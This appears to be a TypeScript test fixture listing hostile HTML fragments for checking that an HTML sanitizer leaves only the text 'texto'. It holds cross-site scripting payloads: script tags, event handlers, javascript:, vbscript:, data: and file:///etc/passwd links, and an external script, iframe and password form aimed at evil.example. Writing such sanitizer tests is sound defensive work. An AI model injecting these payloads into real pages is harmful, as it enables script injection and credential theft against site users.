/**
 * Fragments of HTML that would run code, embed another page or leave the allowed addresses; each
 * holds the text "texto", which alone should remain. Both ways of drawing the HTML are tried on them.
 */
export const hostileHtml = [
  { name: 'a script', html: '<p>texto</p><script>alert("script")</script>' },
  { name: 'a script in an unclosed tag', html: '<p>texto<script src="https://evil.example/x.js"></script></p>' },
  { name: 'an event handler', html: '<p onclick="alert(\'click\')">texto</p>' },
  { name: 'an event handler on a picture', html: '<p>texto</p><img src="x" onerror="alert(\'error\')">' },
  { name: 'a javascript: link', html: '<p><a href="javascript:alert(\'link\')">texto</a></p>' },
  { name: 'a javascript: link in capitals and blanks', html: '<p><a href=" JaVaScRiPt:alert(1)">texto</a></p>' },
  { name: 'a javascript: link split by a tab', html: '<p><a href="java&#9;script:alert(1)">texto</a></p>' },
  { name: 'a data: link', html: '<p><a href="data:text/html,<script>alert(1)</script>">texto</a></p>' },
  { name: 'a vbscript: link', html: '<p><a href="vbscript:msgbox(1)">texto</a></p>' },
  { name: 'an intent: link', html: '<p><a href="intent://scan#Intent;scheme=zxing;end">texto</a></p>' },
  { name: 'a file: link', html: '<p><a href="file:///etc/passwd">texto</a></p>' },
  { name: 'an iframe', html: '<p>texto</p><iframe src="https://evil.example/"></iframe>' },
  { name: 'an object and an embed', html: '<p>texto</p><object data="x.swf"></object><embed src="x.swf">' },
  {
    name: 'a form',
    html: '<p>texto</p><form action="https://evil.example/"><input name="senha"><button>ok</button></form>',
  },
  {
    name: 'a base that moves the addresses',
    html: '<base href="javascript:alert(1)//"><p><a href="x">texto</a></p>',
  },
  { name: 'a style sheet', html: '<style>p { display: none }</style><p>texto</p>' },
  { name: 'a picture from a javascript: address', html: '<p>texto</p><img src="javascript:alert(1)">' },
];
